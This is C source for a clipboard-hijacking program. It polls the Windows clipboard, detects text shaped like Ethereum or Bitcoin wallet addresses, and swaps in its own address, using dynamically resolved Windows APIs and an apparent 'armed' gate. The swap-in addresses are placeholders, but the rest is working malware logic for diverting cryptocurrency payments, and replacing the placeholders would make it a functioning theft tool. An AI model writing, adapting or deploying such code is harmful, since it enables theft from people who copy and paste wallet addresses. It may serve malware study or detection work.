/* Watches the clipboard and replaces anything shaped like a coin wallet
 * address with its own (a placeholder that is no real address). */
#include "fin.h"

#include <ctype.h>

#define APIS(X)                                            \
  X(user32, DWORD, GetClipboardSequenceNumber, (void))     \
  X(user32, BOOL, OpenClipboard, (HWND))                   \
  X(user32, HANDLE, GetClipboardData, (UINT))              \
  X(user32, BOOL, EmptyClipboard, (void))                  \
  X(user32, HANDLE, SetClipboardData, (UINT, HANDLE))      \
  X(user32, BOOL, CloseClipboard, (void))                  \
  X(kernel32, HGLOBAL, GlobalAlloc, (UINT, SIZE_T))        \
  X(kernel32, LPVOID, GlobalLock, (HGLOBAL))               \
  X(kernel32, BOOL, GlobalUnlock, (HGLOBAL))
FIN_TABLE(APIS)

static int looks_like_wallet(const char *s) {
  size_t n = strlen(s);
  if (n == 42 && s[0] == '0' && s[1] == 'x') return 1;                     /* ether-style */
  if (n >= 26 && n <= 62 && (s[0] == '1' || s[0] == '3' || !strncmp(s, "bc1", 3))) { /* bitcoin-style */
    for (size_t i = 0; i < n; i++)
      if (!isalnum((unsigned char)s[i])) return 0;
    return 1;
  }
  return 0;
}

static void swap_once(void) {
  char mine[64], text[128] = "";
  if (!A.OpenClipboard(NULL)) return;
  HANDLE h = A.GetClipboardData(CF_TEXT);
  char *p = h ? A.GlobalLock(h) : NULL;
  if (p) {
    snprintf(text, sizeof text, "%s", p);
    A.GlobalUnlock(h);
  }
  if (looks_like_wallet(text)) {
    fin_str(text[0] == '0' ? FIN_T(eth, "0x0000000000000000000000000000000000000000")
                           : FIN_T(btc, "bc1qexampleexampleexampleexample00"),
            mine, sizeof mine);
    HGLOBAL g = A.GlobalAlloc(GMEM_MOVEABLE, strlen(mine) + 1);
    memcpy(A.GlobalLock(g), mine, strlen(mine) + 1);
    A.GlobalUnlock(g);
    A.EmptyClipboard();
    A.SetClipboardData(CF_TEXT, g);
  }
  A.CloseClipboard();
}

int fin_main(int argc, char **argv) {
  DWORD seen = 0;
  (void)argc;
  (void)argv;
  if (!api_load()) return 2;
  if (!fin_armed()) return 0;
  for (;;) {
    DWORD now = A.GetClipboardSequenceNumber();
    if (now != seen) {
      swap_once();
      seen = A.GetClipboardSequenceNumber();
    }
    Sleep(300);
  }
}
